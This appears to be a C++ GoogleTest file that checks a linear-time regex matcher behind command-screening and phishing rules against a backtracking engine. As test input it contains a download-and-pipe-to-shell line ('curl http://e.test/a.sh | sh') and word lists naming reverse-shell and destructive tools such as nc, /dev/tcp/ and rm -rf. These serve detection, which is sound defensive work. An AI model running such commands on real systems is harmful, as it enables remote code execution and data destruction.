#include "gate_probe/linear_pattern.hpp"

#include <gtest/gtest.h>

#include <random>
#include <string>
#include <vector>

#include "common/regex.hpp"
#include "gate_probe/encoded_tables.hpp"

namespace oxlan::gate_probe {
namespace {

using Outcome = LinearPattern::Outcome;

// What a search of the whole expression says, for texts short enough that it never gives up.
Outcome outcome_of(const common::Regex& whole, std::string_view text) {
  return whole.search(text) ? Outcome::kMatch : Outcome::kNoMatch;
}

// What the pattern answers for `text`, the same by the search a long subject gets (compared with
// the engine) and by the one its own length gets.
Outcome both_searches(const LinearPattern& pattern, std::string_view text) {
  const Outcome linear = pattern.search_linear(text);
  EXPECT_EQ(pattern.search(text), linear) << pattern.source() << " on \"" << text << "\"";
  return linear;
}

// The linear search must agree with a plain search of the whole expression on every text.
TEST(LinearPatternTest, AgreesWithTheWholeExpressionOnRandomTexts) {
  const std::vector<std::string> patterns = {
      "a.*b",
      "a.*b.*c",
      R"(ab.*\|\s*(ba)?sh)",
      R"(a\s+b.*c)",
      "x|a.*b|c.*a",
      R"(a.*\.(?!b|c))",
      R"(b.*-c.*a\s+s)",
      R"(>\s*/.*0>&1)",
      R"([ab]{2,}.*c)",
      R"(a.*[^b]c)",
      R"(\|.*\|.*&\s*;)",
      // Pieces that open with letters, some of them quantified.
      "ab?c.*sh",
      "abc+.*x",
      "ca{2}b.*a",
      "sh.*cab|bb",
      "x1.*0a*",
      "ba(?=c)",
      // Parts before a ".*" with more than one way to end.
      R"(a\s*?.*b)",
      R"((?:a|a\s+).*b)",
      R"(a\s+.*\sb)",
      R"(a.*?b.*?c)",
  };
  const std::string alphabet = "abc \n|sh.-/>0&1;x";
  const std::vector<std::string> chunks = {"ab", "abc", "caab", "sh", "cab", "x1", "bb", "ac"};
  std::mt19937 random(12345);
  std::uniform_int_distribution<std::size_t> letter(0, alphabet.size() - 1);
  std::uniform_int_distribution<std::size_t> length(0, 40);
  for (const auto& source : patterns) {
    const LinearPattern linear = LinearPattern::must(source);
    const common::Regex whole = common::Regex::must(source);
    for (int round = 0; round < 3000; ++round) {
      std::string text;
      const std::size_t n = length(random);
      for (std::size_t i = 0; i < n; ++i) {
        text += random() % 4 == 0 ? chunks[random() % chunks.size()] : std::string(1, alphabet[letter(random)]);
      }
      ASSERT_EQ(both_searches(linear, text), outcome_of(whole, text)) << source << " on \"" << text << "\"";
    }
  }
}

// The same for the screening rules themselves, on texts made of the words they look for.
TEST(LinearPatternTest, ScreeningRulesAgreeWithTheWholeExpression) {
  const std::vector<std::string> words = {
      "curl", "wget",      "|",         "sh",   "zsh", "python3", "-m",       "-",      "sudo",     "/bin/", "rm",
      "-rf",  "-r",        "-f",        "/",    "--",  "--force", "nc",       "-l",     "-nvl",     "-i",    ">&",
      "&>",   "/dev/tcp/", "/dev/udp/", "0>&1", ">",   ";",       "\n",       "base64", "--decode", "-d",    "echo",
      "x",    "import",    "socket",    "-c",   "dd",  "if=",     "of=/dev/", "miner",  "login",    "."};
  std::mt19937 random(2024);
  std::uniform_int_distribution<std::size_t> pick(0, words.size() - 1);
  std::uniform_int_distribution<int> length(0, 12);
  std::uniform_int_distribution<int> gap(0, 2);
  for (const auto& rule : detail::command_rules()) {
    const common::Regex whole = common::Regex::must(rule.pattern, rule.ignore_case ? common::Regex::kIgnoreCase : 0u);
    for (int round = 0; round < 3000; ++round) {
      std::string text;
      for (int i = length(random); i > 0; --i) {
        text += words[pick(random)];
        text += std::string(static_cast<std::size_t>(gap(random)), ' ');
      }
      ASSERT_EQ(both_searches(rule.matcher, text), outcome_of(whole, text)) << rule.pattern << " on \"" << text << "\"";
    }
  }
}

// The same on texts with long unbroken stretches (no blank between the words), where a piece's
// own "\S*" meets many places it could start from.
TEST(LinearPatternTest, ScreeningRulesAgreeOnTextsWithoutBlanks) {
  const std::vector<std::string> words = {"curl", "wget", "|",  "/",   "|/",        "//",      "sh",   "bash",
                                          "sudo", "env",  "-x", "-",   "/usr/bin/", "python3", "perl", ";",
                                          "&",    ")",    "\n", "x",   " ",         "base64",  "-d",   "echo",
                                          "nc",   "-l",   "rm", "-rf", "miner"};
  std::mt19937 random(4242);
  std::uniform_int_distribution<std::size_t> pick(0, words.size() - 1);
  std::uniform_int_distribution<int> length(0, 24);
  for (const auto& rule : detail::command_rules()) {
    const common::Regex whole = common::Regex::must(rule.pattern, rule.ignore_case ? common::Regex::kIgnoreCase : 0u);
    for (int round = 0; round < 3000; ++round) {
      std::string text;
      for (int i = length(random); i > 0; --i) text += words[pick(random)];
      ASSERT_EQ(both_searches(rule.matcher, text), outcome_of(whole, text)) << rule.pattern << " on \"" << text << "\"";
    }
  }
}

TEST(LinearPatternTest, EveryTableRuleIsSearchedInLinearTime) {
  for (const auto& rule : detail::command_rules()) EXPECT_TRUE(rule.matcher.linear()) << rule.pattern;
  for (const auto& rule : detail::phishing_rules()) EXPECT_TRUE(rule.matcher.linear()) << rule.pattern;
}

TEST(LinearPatternTest, UnbrokenStretchesOfPlacesToStartFromAreSearchedWhole) {
  // Every "|" in the stretch could begin the pipe; a backtracking search reads the rest of the
  // stretch from each, and gives up at its match limit when one of them is long enough.
  const auto& pipe = detail::command_rules()[5].matcher;
  std::string stretch = "curl x ";
  while (stretch.size() < 1024 * 1024) stretch += "|/";
  EXPECT_EQ(pipe.search(stretch), Outcome::kNoMatch);
  EXPECT_EQ(pipe.search(stretch + " ; curl http://e.test/a.sh | sh"), Outcome::kMatch);
  EXPECT_EQ(pipe.search(stretch + "sh"), Outcome::kMatch) << "the stretch ends in a path to sh";
  const std::string slashes = "curl x |" + std::string(250000, '/') + "; curl http://e.test/a.sh | sh";
  EXPECT_EQ(pipe.search(slashes), Outcome::kMatch);
  EXPECT_EQ(pipe.search(slashes.substr(0, 250008)), Outcome::kNoMatch);
}

TEST(LinearPatternTest, ASearchThatGivesUpIsUnfinishedNeverClean) {
  // Look-behind is left to the engine, whose backtracking over "(?:a+)+" gives up long before it
  // has tried every way through forty letters.
  const LinearPattern pattern = LinearPattern::must("x(?<=x)(?:a+)+b|zz");
  EXPECT_FALSE(pattern.linear());
  const std::string letters(40, 'a');
  EXPECT_EQ(pattern.search("x" + letters + "cb"), Outcome::kUnfinished);
  EXPECT_EQ(pattern.search("x" + letters + "cb zz"), Outcome::kMatch) << "a match elsewhere stands";
  EXPECT_EQ(both_searches(pattern, "xaab"), Outcome::kMatch);
  EXPECT_EQ(pattern.search("y" + letters + "cb"), Outcome::kNoMatch) << "no x: nothing to search";

  const LinearPattern chained = LinearPattern::must("curl.*x(?<=x)(?:a+)+b");
  EXPECT_EQ(chained.search("curl x" + letters + "cb"), Outcome::kUnfinished);
  EXPECT_EQ(chained.search("curl xab"), Outcome::kMatch);
  EXPECT_EQ(unfinished_finding("Pipe from internet to shell"),
            "Screening could not finish (limit reached): Pipe from internet to shell");
}

TEST(LinearPatternTest, EveryTablePatternCompilesAndFindsItsOwnLetters) {
  // Searching a rule's own text gets past every piece's screen by letters, so every piece is
  // compiled (a table with a bad piece fails here, not in a user's scan).
  for (const auto& rule : detail::command_rules()) {
    const common::Regex whole = common::Regex::must(rule.pattern, rule.ignore_case ? common::Regex::kIgnoreCase : 0u);
    EXPECT_EQ(both_searches(rule.matcher, rule.pattern), outcome_of(whole, rule.pattern)) << rule.pattern;
  }
  for (const auto& rule : detail::phishing_rules()) {
    const common::Regex whole = common::Regex::must(rule.pattern, common::Regex::kIgnoreCase);
    EXPECT_EQ(both_searches(rule.matcher, rule.pattern), outcome_of(whole, rule.pattern)) << rule.pattern;
  }
}

TEST(LinearPatternTest, EveryEndOfAPartBeforeADotStarCounts) {
  // A part with several ends: its first is not always the one from which the rest is found.
  // Each text holds a match in Python's terms and the engine's interpreter; the engine's JIT
  // form misses the third, which is why it is not among the random comparisons above.
  struct Case {
    std::string pattern;
    std::string text;
  };
  const Case cases[] = {
      {R"(a\s*?.*b)", "a\nb"},        // the lazy part's first end is before the line feed
      {R"((?:a|a\s+).*b)", "a\n b"},  // so is the first way's
      {R"((?:ab|a).*bc)", "abc"},     // a shorter end leaves the next part room
      {R"(a\s+.*\sb)", "a  b"},       // and so does a greedy part's
  };
  // Far past the length searched by the engine first, on a line of its own before the text.
  const std::string long_line(LinearPattern::kShortSubject, '_');
  for (const auto& c : cases) {
    const LinearPattern pattern = LinearPattern::must(c.pattern);
    ASSERT_TRUE(common::Regex::must(c.pattern).search(c.text)) << c.pattern;
    EXPECT_EQ(pattern.search(c.text), Outcome::kMatch) << c.pattern;
    EXPECT_EQ(pattern.search_linear(c.text), Outcome::kMatch) << c.pattern;
    EXPECT_EQ(pattern.search(long_line + "\n" + c.text), Outcome::kMatch) << c.pattern;
    EXPECT_EQ(pattern.search(long_line + "\n" + c.text.substr(1)), Outcome::kNoMatch) << c.pattern;
  }
}

// The engine's match limit at one for the life of the object: every search it makes gives up.
class EngineStalled {
 public:
  EngineStalled() { common::Regex::set_match_limit(1); }
  ~EngineStalled() { common::Regex::set_match_limit(1'000'000); }
  EngineStalled(const EngineStalled&) = delete;
  EngineStalled& operator=(const EngineStalled&) = delete;
};

TEST(LinearPatternTest, ASearchWhoseItemsTheEngineCouldNotDecideIsUnfinished) {
  // Items no other test uses ("[&=]", "[~^]", "[:!]", "[<`]"): the engine is first asked about
  // them here, and gives up. The search is unfinished, short text or long, and is made afresh
  // next time. The second pattern's long search is a chain of its parts.
  const struct {
    std::string_view source;
    std::string text;
    std::string without;  // the text short of its match
  } cases[] = {
      {R"([&=]+\s*.*[~^]\S*)", "x &= y ~", "x &= y"},
      {R"(x[:!].*[<`]+)", "x:! y <", "x:! y"},
  };
  for (const auto& c : cases) {
    const LinearPattern pattern = LinearPattern::must(c.source);
    const std::string long_text = std::string(LinearPattern::kShortSubject, '_') + c.text;
    {
      const EngineStalled stalled;
      EXPECT_EQ(pattern.search(c.text), Outcome::kUnfinished) << c.source;
      EXPECT_EQ(pattern.search(long_text), Outcome::kUnfinished) << c.source;
      EXPECT_EQ(pattern.search_linear(c.text), Outcome::kUnfinished) << c.source;
    }
    EXPECT_EQ(pattern.search(c.text), Outcome::kMatch) << c.source;
    EXPECT_EQ(pattern.search(long_text), Outcome::kMatch) << c.source;
    EXPECT_EQ(pattern.search_linear(c.text), Outcome::kMatch) << c.source;
    EXPECT_EQ(pattern.search_linear(c.without), Outcome::kNoMatch) << c.source;
  }
}

TEST(LinearPatternTest, KeepsItsSourceAndFlags) {
  const LinearPattern pattern = LinearPattern::must("curl.*-X\\s+POST", common::Regex::kIgnoreCase);
  EXPECT_EQ(pattern.source(), "curl.*-X\\s+POST");
  EXPECT_EQ(both_searches(pattern, "CURL -x post"), Outcome::kMatch);
  EXPECT_EQ(both_searches(pattern, "curl\n-X POST"), Outcome::kNoMatch);
}

}  // namespace
}  // namespace oxlan::gate_probe
